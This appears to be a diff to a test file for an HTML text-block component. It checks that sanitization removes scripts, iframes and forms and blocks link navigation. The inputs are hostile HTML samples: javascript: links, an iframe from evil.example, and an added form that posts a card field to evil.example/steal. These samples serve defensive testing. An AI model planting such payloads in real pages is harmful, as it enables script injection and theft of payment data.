@@ -39,9 +39,10 @@ describe('HtmlTextBlock', () => {
         '<a href="javascript:window.hacked = 3">more</a>' +
         '<a href="https://shop.example/care">care</a>' +
         '<iframe src="https://evil.example"></iframe>' +
-        '<svg><a xlink:href="javascript:alert(1)"><text>svg</text></a></svg>',
+        '<svg><a xlink:href="javascript:alert(1)"><text>svg</text></a></svg>' +
+        '<form action="https://evil.example/steal"><input name="card"><button>Pay</button></form>',
     );
-    expect(view.querySelector('script, iframe')).toBeNull();
+    expect(view.querySelector('script, iframe, form')).toBeNull();
     for (const element of view.querySelectorAll('*')) {
       for (const attribute of element.attributes) {
         expect(attribute.name.startsWith('on')).toBe(false);
@@ -53,10 +54,13 @@ describe('HtmlTextBlock', () => {
     expect((window as { hacked?: number }).hacked).toBeUndefined();
   });
 
-  it('does not follow a link in the text', () => {
-    const view = renderBlock('<a href="https://shop.example/care"><b>care</b></a>');
+  it.each([
+    ['a link', '<a href="https://shop.example/care"><b>care</b></a>', 'b'],
+    ['an image map area', '<map name="m"><area href="https://shop.example/care" shape="rect" coords="0,0,9,9"></map>', 'area'],
+  ])('does not follow %s in the text', (_name, html, target) => {
+    const view = renderBlock(html);
     const click = new MouseEvent('click', { bubbles: true, cancelable: true });
-    view.querySelector('b')?.dispatchEvent(click);
+    view.querySelector(target)?.dispatchEvent(click);
     expect(click.defaultPrevented).toBe(true);
   });
 
